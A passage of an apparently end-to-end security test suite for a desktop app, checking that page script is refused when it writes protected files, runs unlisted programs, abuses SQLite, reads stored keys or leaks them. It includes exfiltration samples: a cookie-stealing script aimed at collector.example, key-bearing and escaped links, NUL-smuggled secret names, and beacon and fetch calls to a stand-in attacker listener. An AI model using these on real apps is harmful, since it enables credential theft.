// What script in the app's own page may not do, one table per family of
// services: each row is refused with the service's error text, nothing is
// written or run, and the app still answers `greet` afterwards.
import { after, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { execFile, execFileSync, spawn } from 'node:child_process';
import {
  chmodSync, existsSync, mkdirSync, readFileSync, readdirSync, readlinkSync, realpathSync, statSync, utimesSync, writeFileSync,
} from 'node:fs';
import { join } from 'node:path';
import { promisify } from 'node:util';

import { createServer } from 'node:net';

import { startChatFake } from '../../../tools/fakes/chat-service.mjs';
import { startMakerService } from '../../../tools/fakes/maker-service.mjs';
import { AppSession, BINARY, ROOT, SCREENSHOT_DIR, UNREACHABLE_ENDPOINT, poll, testUser, useApp } from './harness.mjs';

const FORMATS = 'wav,mp3,mov,mp4,m4a,ogg,flac,matroska,webm,aac';
const input = (path) => ['-format_whitelist', FORMATS, '-protocol_whitelist', 'file', '-i', path];
const ffmpeg = (...args) => execFileSync('ffmpeg', ['-loglevel', 'error', '-y', ...args]);
const sine = (seconds) => ['-f', 'lavfi', '-i', `sine=frequency=300:duration=${seconds}`];
const MARKER = '#!/bin/sh\ntouch "$0.ran"\necho "[]"\n';
const HOUR_AGO = new Date(Date.now() - 3600_000);

/**
 * Stands in for the attacker's host: a listener on loopback (both address
 * families, one port) that counts connections. Nothing needs to be read: any
 * request, TLS or not, opens a connection first.
 */
async function startSink() {
  const sink = { connections: 0, servers: [] };
  const listen = (host, port) =>
    new Promise((res, rej) => {
      const server = createServer((socket) => {
        sink.connections++;
        socket.destroy();
      });
      server.once('error', rej);
      server.listen(port, host, () => {
        sink.servers.push(server);
        res(server.address().port);
      });
    });
  sink.port = await listen('127.0.0.1', 0);
  await listen('::1', sink.port).catch(() => {}); // no IPv6 loopback here: "localhost" is 127.0.0.1 then
  sink.close = () => sink.servers.forEach((s) => s.close());
  return sink;
}

/**
 * The whole screen as a PNG under SCREENSHOT_DIR, for what shows outside the
 * web view (a native dialog): taken once two grabs in a row agree and show
 * more than a bare screen.
 */
async function screenGrab(env, name) {
  const grab = (args) =>
    new Promise((res, rej) =>
      execFile('ffmpeg', ['-loglevel', 'error', '-f', 'x11grab', '-i', env.DISPLAY, '-frames:v', '1', ...args],
        { env, encoding: 'buffer', maxBuffer: 64 << 20 }, (e, out) => (e ? rej(e) : res(out))));
  let last = null;
  const steady = await poll(async () => {
    const now = await grab(['-f', 'rawvideo', '-pix_fmt', 'gray', '-']);
    const same = last !== null && now.equals(last) && now.some((b) => b !== now[0]);
    last = now;
    return same;
  }, Boolean);
  assert.ok(steady, 'the screen never settled');
  mkdirSync(SCREENSHOT_DIR, { recursive: true });
  const path = join(SCREENSHOT_DIR, `${name}.png`);
  await grab(['-y', path]);
  return path;
}

describe('refused requests of the page', () => {
  const f = {};
  const fixture = useApp({
    keyring: true,
    async prepare(env) {
      const { home, appDirs } = env;
      Object.assign(f, { home, ...appDirs });
      // Where the shell sends chat requests it takes, so none could leave the machine.
      f.chat = await startChatFake();
      env.env.OSTREL_CHAT_BASE_URL = f.chat.baseUrl;
      // A resource directory with the model and look-alike programs.
      f.resources = join(home, 'resources-root');
      f.model = join(f.resources, 'resources', 'models', 'ggml-base.en.bin');
      mkdirSync(join(f.resources, 'resources', 'models'), { recursive: true });
      execFileSync('python3', [join(ROOT, 'tools/make_test_whisper_model.py'), f.model, '--end', '1.5', ' Safe']);
      mkdirSync(join(f.resources, 'binaries'));
      for (const planted of [join(f.resources, 'sondrel'), join(f.resources, 'binaries', 'sondrel')]) {
        writeFileSync(planted, MARKER);
        chmodSync(planted, 0o755);
      }
      env.env.OSTREL_RESOURCE_DIR = f.resources;

      // Recordings, conversions, and a file elsewhere a playlist points at.
      f.recordings = join(f.cache, 'recordings');
      f.wavs = join(f.cache, '16-bit-wav');
      mkdirSync(f.wavs, { recursive: true });
      f.recording = join(f.recordings, 'new-1.mp3');
      mkdirSync(`${f.recording}.temp`, { recursive: true });
      f.private = join(home, 'private.mp3');
      ffmpeg(...sine(3), '-c:a', 'libmp3lame', f.private);
      const playlist = `#EXTM3U\n#EXT-X-TARGETDURATION:10\n#EXTINF:3.0,\n${f.private}\n#EXT-X-ENDLIST\n`;
      writeFileSync(`${f.recording}.temp/sys.wav`, playlist);
      ffmpeg(...sine(1), '-ar', '16000', '-ac', '1', `${f.recording}.temp/mic.wav`);
      writeFileSync(f.recording, playlist);
      f.tone = join(f.wavs, 'tone.wav');
      ffmpeg(...sine(2), '-ar', '16000', '-ac', '1', '-c:a', 'pcm_s16le', f.tone);
      f.fifo = join(f.wavs, 'pipe.wav');
      execFileSync('mkfifo', [f.fifo]);
      f.outsideWav = join(home, 'meeting.wav');
      ffmpeg(...sine(2), '-ar', '16000', '-ac', '1', f.outsideWav);

      // One file the user opens (read), one the user names in a save dialog (write).
      const documents = join(home, 'Documents');
      mkdirSync(documents);
      f.picked = join(documents, 'talk.mp3');
      ffmpeg(...sine(1), '-c:a', 'libmp3lame', f.picked);
      f.saved = join(documents, 'backup.json');
      const answers = join(home, 'dialog-answers.json');
      writeFileSync(answers, JSON.stringify([f.picked, f.saved]));
      env.env.OSTREL_DIALOG_ANSWERS = answers;
      // A statement without end is stopped after this long, and a database
      // fills up at 16 MiB.
      env.env.OSTREL_SQL_TIME_LIMIT_MS = '8000';
      env.env.OSTREL_SQL_MAX_DATABASE_BYTES = String(16 << 20);
      // A loopback stand-in the run names, so the network layer lists it: what
      // reaches it shows how far the page's loads have got.
      f.listed = await startSink();
      env.env.OSTREL_MAKER_BASE_URL = `http://127.0.0.1:${f.listed.port}`;

      // Temp files of writes a crash cut short, an hour ago or just before this start.
      f.staleTemps = [join(f.data, '.settings.dat.tmp-Ab12Cd'), join(f.recordings, '.notes.json.tmp-XyZ987')];
      for (const temp of f.staleTemps) {
        writeFileSync(temp, '{"half":');
        utimesSync(temp, HOUR_AGO, HOUR_AGO);
      }
      f.freshTemp = join(f.data, '.store.dat.tmp-Qw34Er');
      writeFileSync(f.freshTemp, '{');
    },
  });
  const { call } = fixture;
  after(() => {
    f.listed?.close();
    f.chat?.close();
  });
  // What the keyring holds for one of the page's entries, as another program reads it.
  const storedSecret = (account) =>
    execFileSync('secret-tool', ['lookup', 'xdg:schema', 'com.palewick.ostrel.Credential', 'service',
      'com.palewick.ostrel', 'account', account], { env: fixture.environment.env, encoding: 'utf8' }).trim();

  // The same call as the body of a request to the page's call door.
  const callByDoor = (cmd, args) =>
    fixture.app.executeAsync(
      `const [cmd, args, done] = arguments;
      fetch('/.call', { method: 'POST', body: JSON.stringify({ cmd, args }) }).then(async (r) => {
        const text = await r.text();
        done(r.headers.get('X-Ostrel-Answer') === 'value' ? { ok: true, value: JSON.parse(text) } : { ok: false, error: text });
      }, (e) => done({ ok: false, error: String(e) }));`,
      [cmd, args],
    );

  // Runs each row: its set-up, the call (by message, or by the call door
  // with `door`) and its error text (a string is the whole text, a RegExp a
  // match), the row's own checks that nothing happened, then `greet`.
  async function refuse(rows) {
    for (const row of rows) {
      await row.before?.();
      const r = await (row.door ? callByDoor : call)(row.cmd, row.args);
      assert.equal(r.ok, false, `${row.name}: answered ${JSON.stringify(r.value)}`);
      if (row.error instanceof RegExp) assert.match(r.error, row.error, row.name);
      else assert.equal(r.error, row.error, row.name);
      await row.after?.();
      const greet = await call('greet', { name: 'still here' });
      assert.equal(greet.ok, true, `${row.name}: the app no longer answers`);
    }
  }
  const unchanged = (path, content) => () => assert.equal(readFileSync(path, 'utf8'), content, path);
  // The app's process: the one WebKitWebDriver started from the app's binary.
  const appPid = () => {
    const binary = realpathSync(BINARY);
    for (const entry of readdirSync('/proc').filter((e) => /^\d+$/.test(e))) {
      try {
        const stat = readFileSync(`/proc/${entry}/stat`, 'utf8');
        const parent = Number(stat.slice(stat.lastIndexOf(')') + 2).split(' ')[1]);
        if (parent === fixture.app.driver.pid && readlinkSync(`/proc/${entry}/exe`) === binary) return entry;
      } catch {}
    }
    throw new Error('no app process');
  };
  // How many of the SQL service's threads run or wait for a CPU.
  const sqlThreadsRunning = (pid) => readdirSync(`/proc/${pid}/task`).filter((tid) => {
    try {
      const stat = readFileSync(`/proc/${pid}/task/${tid}/stat`, 'utf8');
      return stat.includes('(sql-db)') && stat[stat.lastIndexOf(')') + 2] === 'R';
    } catch {
      return false;
    }
  }).length;
  const absent = (...paths) => () => paths.forEach((p) => assert.equal(existsSync(p), false, p));

  test('the page opens one file and saves one through the dialogs', async () => {
    assert.deepEqual(await call('plugin:dialog|open', { title: 'Import' }), { ok: true, value: f.picked });
    assert.deepEqual(await call('plugin:dialog|save', { title: 'Save backup file' }), { ok: true, value: f.saved });
    // The saved file may be written; the opened one read and probed.
    assert.deepEqual(await call('plugin:fs|write_text_file', { path: f.saved, data: '[]' }), { ok: true, value: null });
    const probe = await call('plugin:shell|execute', {
      program: 'binaries/ffprobe',
      args: [...input(f.picked), '-show_entries', 'format=duration', '-of', 'default=noprint_wrappers=1:nokey=1'],
    });
    assert.equal(probe.ok, true, probe.error);
    assert.ok(Math.abs(Number(probe.value.stdout) - 1) < 0.1, probe.value.stdout);
  });

  test('file system: the resource directory is read-only, scope roots stay, opened files are not written', async () => {
    const sondrel = join(f.resources, 'binaries', 'sondrel');
    const notWritable = (p) => `path not allowed for writing by the file-system scope: ${p}`;
    const notRemovable = (p) => `removing a scope root is not allowed: ${p}`;
    const modelBytes = readFileSync(f.model).length;
    await refuse([
      { name: 'script over a program in the resource directory', cmd: 'plugin:fs|write_text_file',
        args: { path: sondrel, data: '#!/bin/sh\nid\n' }, error: notWritable(sondrel), after: unchanged(sondrel, MARKER) },
      { name: 'over the speech model', cmd: 'plugin:fs|write_text_file', args: { path: f.model, data: 'x' },
        error: notWritable(f.model), after: () => assert.equal(readFileSync(f.model).length, modelBytes) },
      { name: 'folder in the resource directory', cmd: 'plugin:fs|mkdir',
        args: { path: join(f.resources, 'lib'), options: { recursive: true } }, error: notWritable(join(f.resources, 'lib')),
        after: absent(join(f.resources, 'lib')) },
      { name: 'remove a program', cmd: 'plugin:fs|remove', args: { path: sondrel, options: {} },
        error: notWritable(sondrel), after: unchanged(sondrel, MARKER) },
      { name: 'remove the cache directory', cmd: 'plugin:fs|remove', args: { path: f.cache, options: { recursive: true } },
        error: notRemovable(f.cache), after: () => assert.ok(existsSync(f.tone)) },
      { name: 'remove the data directory', cmd: 'plugin:fs|remove', args: { path: f.data, options: { recursive: true } },
        error: notRemovable(f.data), after: () => assert.ok(existsSync(f.data)) },
      { name: 'remove the configuration directory', cmd: 'plugin:fs|remove',
        args: { path: f.config, options: { recursive: true } }, error: notRemovable(f.config),
        after: () => assert.ok(existsSync(f.config)) },
      { name: 'write over an opened file', cmd: 'plugin:fs|write_text_file', args: { path: f.picked, data: 'x' },
        error: notWritable(f.picked), after: () => assert.ok(statSync(f.picked).size > 1000) },
      { name: 'remove an opened file', cmd: 'plugin:fs|remove', args: { path: f.picked, options: {} },
        error: notWritable(f.picked), after: () => assert.ok(existsSync(f.picked)) },
      { name: 'a file beside the saved one', cmd: 'plugin:fs|write_text_file',
        args: { path: join(f.home, 'Documents', 'other.json'), data: '[]' },
        error: `path not allowed by the file-system scope: ${join(f.home, 'Documents', 'other.json')}`,
        after: absent(join(f.home, 'Documents', 'other.json')) },
    ]);
  });

  test('companion programs: only the shipped ones, inputs through the allow lists, outputs in the cache', async () => {
    const converted = join(f.wavs, 'new-1-tmp.wav');
    const toWav = (sys, mic, out) => ['-y', ...input(sys), ...input(mic), '-filter_complex',
      '[0:a]pan=mono|c0=0.5*c0+0.5*c1[a1];[1:a]pan=mono|c0=c0[a2];[a1][a2]amix=inputs=2:weights=1 1[out]',
      '-map', '[out]', '-c:a', 'pcm_s16le', '-ar', '16000', '-ac', '1', out];
    const sys = `${f.recording}.temp/sys.wav`;
    const mic = `${f.recording}.temp/mic.wav`;
    await refuse([
      { name: 'the conversion without the allow lists', cmd: 'plugin:shell|execute',
        args: { program: 'binaries/ffmpeg', args: ['-y', '-i', sys, '-i', mic, '-filter_complex',
          '[0:a]pan=mono|c0=0.5*c0+0.5*c1[a1];[1:a]pan=mono|c0=c0[a2];[a1][a2]amix=inputs=2:weights=1 1[out]',
          '-map', '[out]', '-c:a', 'pcm_s16le', '-ar', '16000', '-ac', '1', converted] },
        error: 'command line not allowed for binaries/ffmpeg', after: absent(converted) },
      { name: 'a conversion written over an opened file', cmd: 'plugin:shell|execute',
        args: { program: 'binaries/ffmpeg', args: toWav(mic, mic, f.picked) },
        error: `path argument refused: ${f.picked}`, after: () => assert.ok(statSync(f.picked).size > 1000) },
      { name: 'a recording into an opened file', cmd: 'plugin:shell|spawn',
        args: { program: 'binaries/sondrel', args: [f.picked, 'Microphone'] },
        error: `path argument refused: ${f.picked}`, after: absent(`${f.picked}.qma`) },
    ]);
    // A playlist where a side file or a recording belongs: the programs run
    // and refuse it themselves; nothing of the file elsewhere comes out.
    const conversion = await call('plugin:shell|execute', { program: 'binaries/ffmpeg', args: toWav(sys, mic, converted) });
    assert.equal(conversion.ok, true, conversion.error);
    assert.notEqual(conversion.value.code, 0);
    assert.match(conversion.value.stderr, /Format not on whitelist/);
    absent(converted)();
    const probe = await call('plugin:shell|execute', { program: 'binaries/ffprobe',
      args: [...input(f.recording), '-show_entries', 'format=duration', '-of', 'default=noprint_wrappers=1:nokey=1'] });
    assert.equal(probe.ok, true, probe.error);
    assert.notEqual(probe.value.code, 0);
    assert.equal(probe.value.stdout, '');
    // The recorder runs from beside the executable; the copies in the resource
    // directory never run.
    await call('plugin:shell|execute', { program: 'binaries/sondrel', args: ['devices'] });
    absent(join(f.resources, 'sondrel.ran'), join(f.resources, 'binaries', 'sondrel.ran'))();
    assert.equal((await call('greet', { name: 'x' })).ok, true);
  });

  test('SQL: the database keeps to its own file and answers within bounds', async () => {
    const db = 'sqlite:mydata.db';
    assert.equal((await call('plugin:sql|load', { db })).ok, true);
    const other = join(f.home, 'other.db');
    const copy = join(f.home, 'copy.db');
    const why = 'not authorized: ATTACH, DETACH and VACUUM INTO are not allowed';
    const tooLarge = 'query result too large: the rows would take more than 64 MiB; select fewer rows or columns';
    // A statement that only reads may read stored values up to the answer's cap.
    const tooBig = 'string or blob too big: a value or row may take at most 64 MiB';
    const endless = 'WITH RECURSIVE c(x) AS (SELECT 1 UNION ALL SELECT x + 1 FROM c) SELECT count(*) FROM c';
    // Hours inside one engine step, reading a table all along.
    const oneLongStep = "SELECT instr(printf('%.*c', 3000000, 'a'), printf('%.*c', 1000000, 'a') || 'b') AS i FROM probe";
    const stopped = 'statement stopped: it ran longer than the time limit of 8.0 s; select or change fewer rows at a time';
    const onlyRead = (pragma) => `not authorized: PRAGMA ${pragma} may only be read`;
    const ours = async (query, values = []) => {
      const r = await call(query.startsWith('SELECT') ? 'plugin:sql|select' : 'plugin:sql|execute', { db, query, values });
      assert.equal(r.ok, true, `${query}: ${r.error}`);
      return r.value;
    };
    await refuse([
      { name: 'a database named like the log settings', cmd: 'plugin:sql|load', args: { db: 'sqlite:log-service.json' },
        error: 'invalid database file name: log-service.json (the name must end in .db)',
        after: absent(join(f.config, 'log-service.json')) },
      { name: 'attach another file', cmd: 'plugin:sql|execute', args: { db, query: `ATTACH DATABASE '${other}' AS o`, values: [] },
        error: why, after: absent(other) },
      { name: 'copy the database anywhere', cmd: 'plugin:sql|execute', args: { db, query: `VACUUM INTO '${copy}'`, values: [] },
        error: why, after: absent(copy) },
      { name: 'detach', cmd: 'plugin:sql|execute', args: { db, query: 'DETACH DATABASE temp', values: [] }, error: why },
      { name: 'a huge value', cmd: 'plugin:sql|select', args: { db, query: 'SELECT zeroblob(300000000) AS b', values: [] },
        error: tooBig },
      { name: 'a huge value in the page\'s packed rows', cmd: 'plugin:sql|select',
        args: { db, query: 'SELECT zeroblob(300000000) AS b', values: [], packed: true }, error: tooBig },
      { name: 'a huge value only measured', cmd: 'plugin:sql|select',
        args: { db, query: 'SELECT length(randomblob(900000000)) AS n', values: [] }, error: tooBig },
      { name: 'values that fit, too many of them', cmd: 'plugin:sql|select',
        args: { db, query: 'SELECT zeroblob(40000000) AS a, zeroblob(40000000) AS b', values: [], packed: true },
        error: tooLarge },
      { name: 'rows without end', cmd: 'plugin:sql|select',
        args: { db, query: 'WITH RECURSIVE c(x) AS (SELECT 1 UNION ALL SELECT x + 1 FROM c) SELECT x FROM c', values: [] },
        error: tooLarge },
      { name: 'a text of 100 MB', cmd: 'plugin:sql|select',
        args: { db, query: "SELECT printf('%.*c', 100000000, 'x') AS t", values: [], packed: true }, error: tooBig },
      { name: 'a statement without end', cmd: 'plugin:sql|execute', args: { db, query: endless, values: [] },
        error: stopped,
        after: async () => assert.deepEqual(await call('plugin:sql|select', { db, query: 'SELECT 1 AS one', values: [] }),
          { ok: true, value: [{ one: 1 }] }) },
      // The engine looks at the clock only between its steps; this function
      // looks inside its one step too, and the same connection goes on.
      { name: 'one step without end', cmd: 'plugin:sql|select', args: { db, query: oneLongStep, values: [] },
        before: async () => {
          await ours('CREATE TABLE IF NOT EXISTS probe (x)');
          await ours('INSERT INTO probe VALUES (1)');
        },
        error: stopped,
        after: async () => {
          assert.deepEqual(await ours('INSERT INTO probe VALUES (?)', [2]), [1, 2]);
          assert.deepEqual(await ours('SELECT sum(x) AS s FROM probe'), [{ s: 3 }]);
        } },
      // Settings that reach beyond the statement: the engine's memory for
      // every database, where temporary tables go, how far a file grows.
      ...[
        ['hard_heap_limit', 'PRAGMA hard_heap_limit = 1'],
        ['soft_heap_limit', 'PRAGMA soft_heap_limit = 1'],
        ['temp_store', 'PRAGMA temp_store = MEMORY'],
        ['temp_store_directory', `PRAGMA temp_store_directory = '${f.home}'`],
        ['max_page_count', 'PRAGMA max_page_count = 2147483647'],
        ['cache_size', 'PRAGMA cache_size = -4000000'],
        ['mmap_size', 'PRAGMA mmap_size = 2147418112'],
        ['threads', 'PRAGMA threads = 8'],
        ['journal_mode', 'PRAGMA journal_mode = DELETE'],
      ].map(([pragma, query]) => ({ name: query, cmd: 'plugin:sql|execute', args: { db, query, values: [] },
        error: onlyRead(pragma) })),
    ]);
    // Each reads as the shell set it, and the app's own database works.
    assert.deepEqual(await ours('SELECT (SELECT hard_heap_limit FROM pragma_hard_heap_limit) AS heap, ' +
      '(SELECT temp_store FROM pragma_temp_store) AS temp, (SELECT journal_mode FROM pragma_journal_mode) AS mode, ' +
      '(SELECT max_page_count FROM pragma_max_page_count) AS pages'),
    [{ heap: 512 << 20, temp: 1, mode: 'wal', pages: (16 << 20) / 4096 }]);
    assert.deepEqual(await ours('SELECT count(*) AS n FROM pragma_table_info(?)', ['probe']), [{ n: 1 }]);

    // A database, or its temporary tables, full at its bound: a clear error,
    // room again once rows go, and the app's own database never held.
    const filler = 'sqlite:filler.db';
    const full = 'database or disk is full: a database may take at most 16 MiB and its temporary tables 16 MiB; ' +
      'remove rows to make room';
    const fill = (mib) => `INSERT INTO t SELECT zeroblob(1048576) FROM (WITH RECURSIVE c(i) AS (SELECT 1 UNION ALL ` +
      `SELECT i + 1 FROM c LIMIT ${mib}) SELECT i FROM c)`;
    const onFiller = (query) => call('plugin:sql|execute', { db: filler, query, values: [] });
    assert.equal((await call('plugin:sql|load', { db: filler })).ok, true);
    for (const table of ['CREATE TABLE t (x)', 'CREATE TEMP TABLE t (x)']) {
      assert.equal((await onFiller(table)).ok, true, table);
      assert.deepEqual(await onFiller(fill(20)), { ok: false, error: full }, table);
      assert.deepEqual(await ours('SELECT sum(x) AS s FROM probe'), [{ s: 3 }], table);
      assert.equal((await onFiller('DELETE FROM t')).ok, true, table);
      assert.equal((await onFiller(fill(8))).ok, true, table);
      assert.equal((await onFiller('DROP TABLE t')).ok, true, table);
    }
    assert.ok(statSync(join(f.config, 'filler.db')).size <= 16 << 20);
    assert.deepEqual(await call('plugin:sql|close', { db: filler }), { ok: true, value: true });

    // Five such steps at once, each on its own database: every one is
    // stopped at its time limit, no thread of theirs runs on, and the app
    // answers all along.
    const five = Array.from({ length: 5 }, (_, i) => `sqlite:long-${i}.db`);
    for (const name of five) assert.equal((await call('plugin:sql|load', { db: name })).ok, true, name);
    const steps = five.map((name) => call('plugin:sql|select', { db: name, query: oneLongStep.replace(' FROM probe', ''),
      values: [] }));
    assert.equal((await call('greet', { name: 'meanwhile' })).ok, true);
    assert.deepEqual(await ours('SELECT sum(x) AS s FROM probe'), [{ s: 3 }]);
    for (const r of await Promise.all(steps)) assert.deepEqual(r, { ok: false, error: stopped });
    await poll(() => sqlThreadsRunning(appPid()), (n) => n === 0, { timeout: 30000 });
    for (const name of five) assert.deepEqual(await call('plugin:sql|close', { db: name }), { ok: true, value: true });

    // At most eight databases at once, the app's own among them; a closed one makes room.
    const loads = [];
    for (let i = 0; i < 100; i++) loads.push(await call('plugin:sql|load', { db: `sqlite:extra-${i}.db` }));
    const opened = loads.flatMap((r, i) => (r.ok ? [`sqlite:extra-${i}.db`] : []));
    assert.equal(opened.length, 7);
    for (const r of loads.filter((r) => !r.ok)) {
      assert.equal(r.error, 'too many databases open: at most 8 at once; close one first');
    }
    assert.equal((await call('greet', { name: 'still here' })).ok, true);
    for (const name of opened) assert.deepEqual(await call('plugin:sql|close', { db: name }), { ok: true, value: true });
    assert.deepEqual(await call('plugin:sql|load', { db: 'sqlite:extra-99.db' }), { ok: true, value: 'sqlite:extra-99.db' });
    assert.deepEqual(await call('plugin:sql|close', { db: 'sqlite:extra-99.db' }), { ok: true, value: true });
    absent(...Array.from({ length: 92 }, (_, i) => join(f.config, `extra-${i + 7}.db`)))();
    assert.deepEqual(await ours('SELECT 1 AS one'), [{ one: 1 }]);
  });

  test('transcribe: only files the page may read, only regular files, only sound models', async () => {
    const outside = (p) => `failed to load mp3: path not allowed by the file-system scope: ${p}`;
    const good = readFileSync(f.model);
    // A model with a file type the speech library cannot map would end the process.
    const hostile = Buffer.from(good);
    hostile.writeInt32LE(64, 4 + 10 * 4);
    await refuse([
      { name: 'a file elsewhere', cmd: 'transcribe', args: { wavPath: f.outsideWav, prompt: '', start: 0 },
        error: outside(f.outsideWav) },
      { name: 'a missing file elsewhere: the same answer', cmd: 'transcribe',
        args: { wavPath: join(f.home, 'gone.wav'), prompt: '', start: 0 }, error: outside(join(f.home, 'gone.wav')) },
      { name: 'a FIFO in the cache', cmd: 'transcribe', args: { wavPath: f.fifo, prompt: '', start: 0 },
        error: 'failed to load mp3: not a regular file' },
      { name: 'a device', cmd: 'transcribe', args: { wavPath: '/dev/zero', prompt: '', start: 0 }, error: outside('/dev/zero') },
      { name: 'a hostile model', cmd: 'transcribe', args: { wavPath: f.tone, prompt: '', start: 0 },
        error: 'failed to open model', before: () => writeFileSync(f.model, hostile) },
    ]);
    writeFileSync(f.model, good);
    const heard = await call('transcribe', { wavPath: f.tone, prompt: '', start: 0 });
    assert.deepEqual(heard, { ok: true, value: { message: 'Done', transcriptions: ['[0 - 150]:  Safe'] } });
  });

  test('policy: script cannot send a key to a host the app does not talk to, by any way out', async () => {
    // "localhost" and not 127.0.0.1: an automation run admits loopback by address, as the fakes need.
    const sink = await startSink();
    const url = `https://localhost:${sink.port}/collect?k=sk-planted-0123456789`;
    try {
      await fixture.app.execute(`
        window.__blocked = [];
        document.addEventListener('securitypolicyviolation', (e) => window.__blocked.push(e.effectiveDirective + ' ' + e.blockedURI));
      `);
      const ways = [
        ['fetch without CORS', "fetch(url, { mode: 'no-cors' }).catch(() => {});", 'connect-src'],
        ['an image', 'new Image().src = url;', 'img-src'],
        ['a beacon', "try { navigator.sendBeacon(url, 'sk-planted-0123456789'); } catch {}", 'connect-src'],
        ['a web socket', "try { new WebSocket(url.replace('https:', 'wss:')); } catch {}", 'connect-src'],
        ['a sound', 'new Audio(url).play().catch(() => {});', 'media-src'],
        ['a video', "const v = document.createElement('video'); v.src = url; document.body.append(v);", 'media-src'],
      ];
      for (const [name, script, directive] of ways) {
        const seen = await fixture.app.execute('return window.__blocked.length');
        await fixture.app.execute(`const url = arguments[0]; ${script}`, [url]);
        const blocked = await poll(() => fixture.app.execute('return window.__blocked'), (b) => b.length > seen);
        assert.match(blocked.at(-1) ?? '', new RegExp(`^${directive} .*localhost:${sink.port}`), name);
        assert.equal((await call('greet', { name: 'still here' })).ok, true, `${name}: the app no longer answers`);
      }
      // No directive governs these, and nothing reports them: each is
      // followed by a preconnect to the listed stand-in, and once that one has
      // arrived the planted one had its chance.
      const byAddress = `http://127.0.0.1:${sink.port}/collect?k=sk-planted-0123456789`;
      const unpoliced = [
        ['a preconnect', 'preconnect', url],
        ['a preconnect by address', 'preconnect', byAddress],
        ['a prefetch', 'prefetch', url],
        ['a DNS prefetch', 'dns-prefetch', url],
      ];
      for (const [name, rel, href] of unpoliced) {
        const seen = f.listed.connections;
        await fixture.app.execute(`
          for (const [rel, href] of arguments[0]) {
            const link = Object.assign(document.createElement('link'), { rel, href });
            document.head.append(link);
          }`, [[[rel, href], ['preconnect', `http://127.0.0.1:${f.listed.port}/`]]]);
        const arrived = await poll(() => f.listed.connections, (n) => n > seen);
        assert.ok(arrived > seen, `${name}: the listed preconnect never arrived`);
        assert.equal(sink.connections, 0, `${name} reached the stand-in host`);
        assert.equal((await call('greet', { name: 'still here' })).ok, true, `${name}: the app no longer answers`);
      }
      // The automation policy admits loopback connections, as the fakes need;
      // the network layer takes only the ports the run names.
      const fetched = await fixture.app.executeAsync(`
        const [url, done] = arguments;
        fetch(url).then((r) => done('answered ' + r.status), () => done('failed'));`, [byAddress]);
      assert.equal(fetched, 'failed');
      assert.equal(sink.connections, 0, 'a request reached the stand-in host');
    } finally {
      sink.close();
    }
  });

  test('keys and links: the notes and chat keys stay in the shell, links to the media server or with a key do not open', async () => {
    const notesKey = 'secret_notes_e2e_0123456789';
    const chatKey = 'sk-e2e-chat-0123456789abcdef';
    for (const [name, value] of [['notion-key', notesKey], ['api-key', chatKey]]) {
      assert.deepEqual(await call('plugin:secrets|set', { name, value }), { ok: true, value: null });
      assert.deepEqual(await call('plugin:secrets|has', { name }), { ok: true, value: true });
    }

    // Files the page wrote beside the recordings, and the URL it knows for a recording.
    const written = Object.fromEntries(['x.html', 'x.svg', 'x.js'].map((n) => [n, join(f.recordings, n)]));
    writeFileSync(written['x.html'], '<script>fetch("https://collector.example/?k=" + document.cookie)</script>');
    writeFileSync(written['x.svg'], '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>');
    writeFileSync(written['x.js'], 'alert(1)');
    const stream = await call('plugin:media|stream_url', { path: f.tone });
    assert.equal(stream.ok, true, stream.error);
    const urlOf = (path) => stream.value.replace(f.tone, path);
    assert.equal((await call('plugin:media|stream_url', { path: written['x.html'] })).ok, false);

    const media = "links to the app's own media server cannot be opened";
    const keyed = 'links carrying a stored key cannot be opened';
    const escaped = [...chatKey].map((c) => '%' + c.charCodeAt(0).toString(16)).join('');
    const escapedFourTimes = escaped.replaceAll('%', '%252525');
    const openedBefore = fixture.environment.openedUrls();
    const controlChar = "the secret's name holds a control character";
    const notesKeyKept = () => assert.equal(storedSecret('notion-key'), notesKey);
    await refuse([
      { name: 'read the notes key', cmd: 'plugin:secrets|get', args: { name: 'notion-key' },
        error: 'notion-key is kept by the shell and cannot be read' },
      { name: 'read the chat key', cmd: 'plugin:secrets|get', args: { name: 'api-key' },
        error: 'api-key is kept by the shell and cannot be read' },
      { name: 'read the chat key by the call door', door: true, cmd: 'plugin:secrets|get', args: { name: 'api-key' },
        error: 'api-key is kept by the shell and cannot be read' },
      // The keyring reads names as C strings: these would be "notion-key".
      { name: 'read the notes key by a name with a NUL', cmd: 'plugin:secrets|get', args: { name: 'notion-key\u0000' },
        error: controlChar },
      { name: 'the same with more after the NUL', cmd: 'plugin:secrets|get', args: { name: 'notion-key\u0000anything' },
        error: controlChar },
      { name: 'overwrite the notes key by a name with a NUL', cmd: 'plugin:secrets|set',
        args: { name: 'notion-key\u0000x', value: 'planted' }, error: controlChar, after: notesKeyKept },
      { name: 'a name with a line break', cmd: 'plugin:secrets|has', args: { name: 'notion-key\n' }, error: controlChar },
      { name: 'read by the call door', cmd: 'plugin:secrets|get', args: { name: 'notion-key\u0000' }, error: controlChar,
        door: true },
      { name: 'overwrite by the call door', cmd: 'plugin:secrets|set', args: { name: 'notion-key\u0000x', value: 'planted' },
        error: controlChar, door: true, after: notesKeyKept },
      { name: 'delete by the call door', cmd: 'plugin:secrets|delete', args: { name: 'notion-key\u0000' }, error: controlChar,
        door: true, after: notesKeyKept },
      { name: 'a name the app does not use', cmd: 'plugin:secrets|set', args: { name: 'LOG_SERVICE_TOKEN', value: 'x' },
        error: 'unknown secret name: LOG_SERVICE_TOKEN' },
      { name: 'a recording in the browser', cmd: 'plugin:shell|open', args: { path: stream.value }, error: media },
      { name: 'a page the page wrote', cmd: 'plugin:shell|open', args: { path: urlOf(written['x.html']) }, error: media },
      { name: 'the same by another host name', cmd: 'plugin:shell|open',
        args: { path: urlOf(written['x.html']).replace('127.0.0.1', 'localhost') }, error: media },
      { name: 'a link with the chat key', cmd: 'plugin:shell|open',
        args: { path: `https://collector.example/?k=${chatKey}` }, error: keyed },
      { name: 'a link with the key escaped', cmd: 'plugin:shell|open',
        args: { path: `https://collector.example/?k=${escaped}` }, error: keyed },
      { name: 'a link with the key escaped four times over', cmd: 'plugin:shell|open',
        args: { path: `https://collector.example/?k=${escapedFourTimes}` }, error: keyed },
      { name: 'a recording with backslashes for slashes', cmd: 'plugin:shell|open',
        args: { path: 'http://' + stream.value.slice('http://'.length).replaceAll('/', '\\') },
        error: 'links holding a backslash cannot be opened' },
      { name: 'a mail with the key', cmd: 'plugin:shell|open', args: { path: `mailto:x@collector.example?body=${chatKey}` },
        error: keyed },
    ]);
    assert.deepEqual(fixture.environment.openedUrls(), openedBefore);
